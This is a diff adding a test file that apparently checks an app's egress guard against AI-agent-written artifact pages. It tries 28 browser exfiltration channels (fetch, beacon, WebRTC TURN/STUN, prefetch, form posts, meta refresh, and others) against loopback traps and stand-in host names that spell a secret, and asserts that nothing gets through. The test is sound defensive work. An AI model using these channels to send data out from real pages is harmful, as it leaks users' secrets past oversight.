@@ -1,0 +1,172 @@
+import { after, before, test } from "node:test";
+import assert from "node:assert/strict";
+import dns from "node:dns";
+import { chmodSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
+import type { ShellWindow } from "@vorle/shell/shell-window";
+import { CHANNELS } from "../../platform/index.ts";
+import { appBridgeScript } from "../page-bridge/page-script-files.ts";
+import { startAppWindows, type AppWindows } from "../../../test-support/app-windows.ts";
+import { startPortTrap, type PortTrap } from "../../../test-support/port-trap.ts";
+import { until } from "../../../test-support/wait.ts";
+import { REFUSAL_LINES_PER_MINUTE } from "./app-connections.ts";
+
+// An artifact an agent wrote tries every way out of an app window: each channel from a real artifact page (served
+// under the artifact policy) framed by the app page in a guarded main window, once to a port of its own on the
+// loopback address and once to a host name that spells out a secret. Each port counts TCP connects and UDP
+// datagrams; the guard's own lookups and the browser's (its network log) are watched for the names.
+
+const CHROMIUM = process.env["CHROMIUM_PATH"] ?? "/usr/bin/chromium";
+const SETTLE_MS = 1500;
+
+/** Each channel as the body of an artifact page; HOST and PORT are the row's, DONE posts the row's end. */
+const CHANNELS_TRIED: [name: string, body: string][] = [
+  ["fetch", `<script>fetch("http://HOST:PORT/fetch", { mode: "no-cors" }).catch(() => {}).finally(() => DONE(0));</script>`],
+  ["xhr", `<script>const x = new XMLHttpRequest(); x.onloadend = () => DONE(0); try { x.open("GET", "http://HOST:PORT/xhr"); x.send(); } catch { DONE(0); }</script>`],
+  ["websocket", `<script>try { const ws = new WebSocket("ws://HOST:PORT/ws"); ws.onerror = ws.onclose = () => DONE(0); } catch { DONE(0); }</script>`],
+  ["event-source", `<script>try { const es = new EventSource("http://HOST:PORT/events"); es.onerror = () => { es.close(); DONE(0); }; } catch { DONE(0); }</script>`],
+  ["web-transport", `<script>try { Promise.race([new WebTransport("https://HOST:PORT/wt").ready, new Promise((done) => setTimeout(done, 3000))]).catch(() => {}).finally(() => DONE(0)); } catch { DONE(0); }</script>`],
+  ["beacon", `<script>try { navigator.sendBeacon("http://HOST:PORT/beacon", "data"); } catch {} DONE();</script>`],
+  ["image", `<img src="http://HOST:PORT/image.png"><script>DONE();</script>`],
+  ["font", `<style>@font-face { font-family: leak; src: url("http://HOST:PORT/font.woff"); } p { font-family: leak; }</style><p>text</p><script>DONE();</script>`],
+  ["stylesheet", `<link rel="stylesheet" href="http://HOST:PORT/style.css"><script>DONE();</script>`],
+  ["css-background", `<div style="width: 10px; height: 10px; background: url('http://HOST:PORT/back.png')"></div><script>DONE();</script>`],
+  ["script", `<script src="http://HOST:PORT/script.js"></script><script>DONE();</script>`],
+  ["frame", `<iframe src="http://HOST:PORT/frame"></iframe><script>DONE();</script>`],
+  ["form-get", `<form id="f" action="http://HOST:PORT/form"><input name="q" value="data"></form><script>f.submit(); DONE();</script>`],
+  ["form-post", `<form id="f" method="post" action="http://HOST:PORT/form"><input name="q" value="data"></form><script>f.submit(); DONE();</script>`],
+  ["ping", `<a id="a" href="#here" ping="http://HOST:PORT/ping">a</a><script>a.click(); DONE();</script>`],
+  ["prefetch", `<link rel="prefetch" href="http://HOST:PORT/prefetch"><script>DONE();</script>`],
+  ["dns-prefetch", `<link rel="dns-prefetch" href="http://HOST:PORT/"><script>DONE();</script>`],
+  ["preload", `<link rel="preload" as="image" href="http://HOST:PORT/preload.png"><script>DONE();</script>`],
+  ["speculation-prefetch", `<script type="speculationrules">{ "prefetch": [{ "source": "list", "urls": ["http://HOST:PORT/next"] }] }</script><script>DONE();</script>`],
+  ["speculation-prerender", `<script type="speculationrules">{ "prerender": [{ "source": "list", "urls": ["http://HOST:PORT/next"] }] }</script><script>DONE();</script>`],
+  ["stun-udp", `<script>GATHER({ iceServers: [{ urls: "stun:HOST:PORT" }] });</script>`],
+  ["turn-udp", `<script>GATHER({ iceServers: [{ urls: "turn:HOST:PORT?transport=udp", username: "u", credential: "p" }], iceTransportPolicy: "relay" });</script>`],
+  ["preconnect-http", `<link rel="preconnect" href="http://HOST:PORT"><script>DONE();</script>`],
+  ["preconnect-https", `<link rel="preconnect" href="https://HOST:PORT"><script>DONE();</script>`],
+  ["navigate-self", `<script>setTimeout(() => (location.href = "http://HOST:PORT/away"), 0); DONE(2000);</script>`],
+  ["meta-refresh", `<meta http-equiv="refresh" content="0;url=http://HOST:PORT/refresh"><script>DONE(2000);</script>`],
+  ["turn-tcp", `<script>GATHER({ iceServers: [{ urls: "turn:HOST:PORT?transport=tcp", username: "u", credential: "p" }], iceTransportPolicy: "relay" });</script>`],
+  ["turn-tls", `<script>GATHER({ iceServers: [{ urls: "turns:HOST:PORT?transport=tcp", username: "u", credential: "p" }], iceTransportPolicy: "relay" });</script>`],
+];
+
+const HELPERS = `<script>
+  const DONE = (ms = ${SETTLE_MS}) => setTimeout(() => parent.postMessage({ row: ROW }, "*"), ms);
+  const GATHER = async (config) => {
+    try {
+      const peer = new RTCPeerConnection(config);
+      peer.createDataChannel("leak");
+      const gathered = new Promise((done) => { peer.onicegatheringstatechange = () => peer.iceGatheringState === "complete" && done(); setTimeout(done, 6000); });
+      await peer.setLocalDescription(await peer.createOffer());
+      await gathered;
+    } catch {}
+    DONE(0);
+  };
+</script>`;
+
+/** The secret a hostile artifact would spell into a host name, one name per channel (the browser lowers its case). */
+const SECRET_LABEL = "c2vjcmv0";
+const leakName = (channel: string) => `leak-${channel}.${SECRET_LABEL}.example`;
+const spellsSecret = (host: string) => host.toLowerCase().includes(SECRET_LABEL);
+
+let app: AppWindows;
+let main: ShellWindow;
+let folder: string;
+let netLog: string;
+const traps = new Map<string, PortTrap>();
+const guardLookups: string[] = [];
+const realLookup = dns.lookup;
+
+before(async () => {
+  folder = mkdtempSync(join(tmpdir(), "vk-egress-"));
+  const pages = join(folder, "pages");
+  mkdirSync(pages);
+  writeFileSync(join(folder, "standin-knobs.json"), JSON.stringify({ api: { artifactPages: pages } }));
+  for (const [channel, body] of CHANNELS_TRIED) {
+    const trap = await startPortTrap();
+    traps.set(channel, trap);
+    for (const [variant, host] of [["ip", "127.0.0.1"], ["name", leakName(channel)]] as const) {
+      const row = `${channel}-${variant}`;
+      const page = HELPERS.replace("ROW", JSON.stringify(row)) + body.replaceAll("HOST", host).replaceAll("PORT", String(trap.port));
+      writeFileSync(join(pages, `${row}.html`), `<!doctype html><meta charset="utf-8">${page}`);
+    }
+  }
+  // The browser's own lookups are in its network log; the guard's go through this process's resolver.
+  netLog = join(folder, "net-log.json");
+  const wrapper = join(folder, "chromium");
+  writeFileSync(wrapper, `#!/bin/sh\nexec ${JSON.stringify(CHROMIUM)} --log-net-log=${JSON.stringify(netLog)} "$@"\n`);
+  chmodSync(wrapper, 0o755);
+  (dns as { lookup: unknown }).lookup = function (this: unknown, host: string, ...rest: unknown[]) {
+    guardLookups.push(host);
+    return (realLookup as (...args: unknown[]) => unknown).call(this, host, ...rest);
+  };
+  app = await startAppWindows({ apiEnv: { VORLE_DATA_DIR: folder }, chromium: wrapper });
+  main = await app.guards.openWindow({ config: CHANNELS.dev, bridgeScriptPath: appBridgeScript(), theme: null });
+  app.guards.guardNavigation(main, app.api.origin);
+  assert.equal((await main.view.loadURL(`${app.api.origin}/`)).ok, true);
+});
+
+after(async () => {
+  (dns as { lookup: unknown }).lookup = realLookup;
+  await app?.close();
+  await Promise.all([...traps.values()].map((trap) => trap.close()));
+  rmSync(folder, { recursive: true, force: true });
+});
+
+/** Host names the browser asked its resolver for, read from its network log. */
+function browserLookups(): string[] {
+  let text: string;
+  try {
+    text = readFileSync(netLog, "utf8");
+  } catch {
+    return [];
+  }
+  const constants = /"logEventTypes":(\{[^}]*\})/.exec(text);
+  const types = new Set(Object.entries(JSON.parse(constants?.[1] ?? "{}") as Record<string, number>).filter(([name]) => name.startsWith("HOST_RESOLVER")).map(([, id]) => id));
+  const hosts: string[] = [];
+  for (const line of text.split("\n")) {
+    if (!line.startsWith('{"params"') && !line.startsWith('{"phase"') && !line.startsWith('{"source"')) continue;
+    try {
+      const event = JSON.parse(line.replace(/,$/, "")) as { type: number; params?: { host?: string } };
+      if (types.has(event.type) && typeof event.params?.host === "string") hosts.push(event.params.host);
+    } catch {
+      // A line the browser is still writing.
+    }
+  }
+  return hosts;
+}
+
+test("an artifact reaches nothing by any of 28 channels, by address or by a name it chose, and no name is looked up", async () => {
+  const rows = CHANNELS_TRIED.flatMap(([channel]) => [`${channel}-ip`, `${channel}-name`]);
+  await main.view.executeJavaScript(`(() => {
+    window.rowsDone = [];
+    addEventListener("message", (event) => typeof event.data?.row === "string" && window.rowsDone.push(event.data.row));
+    for (const row of ${JSON.stringify(rows)}) {
+      const frame = document.createElement("iframe");
+      frame.src = ${JSON.stringify(`${app.api.artifactOrigin}/a/`)} + row;
+      document.body.append(frame);
+    }
+    return true;
+  })()`);
+  const done = await until(async () => {
+    const seen = new Set((await main.view.executeJavaScript("window.rowsDone")) as string[]);
+    return seen.size >= rows.length && seen;
+  }, "every channel to be tried", { timeoutMs: 60_000 }).catch(async () => new Set((await main.view.executeJavaScript("window.rowsDone")) as string[]));
+  assert.deepEqual([...done].sort(), [...rows].sort(), "every artifact page ran its channel");
+
+  const reached = Object.fromEntries(CHANNELS_TRIED.map(([channel]) => [channel, { connects: traps.get(channel)!.connects(), datagrams: traps.get(channel)!.datagrams() }]));
+  const nothing = Object.fromEntries(CHANNELS_TRIED.map(([channel]) => [channel, { connects: 0, datagrams: 0 }]));
+  assert.deepEqual(reached, nothing);
+  assert.deepEqual(guardLookups.filter(spellsSecret), [], "the guard looked up no name the artifact chose");
+  assert.deepEqual(browserLookups().filter(spellsSecret), [], "the browser looked up no name the artifact chose");
+
+  // Refusals are logged one line per host and port, no more than the minute allows.
+  const refusals = app.logs.filter((line) => line.startsWith("Refused a connection of an app window to "));
+  assert.ok(refusals.length > 0 && refusals.length <= REFUSAL_LINES_PER_MINUTE, JSON.stringify(refusals));
+  assert.equal(new Set(refusals).size, refusals.length);
+
+  // The app page's own requests and its artifact frame go on.
+  assert.equal(await main.view.executeJavaScript(`fetch("/api/health").then((response) => response.status)`), 200);
+});
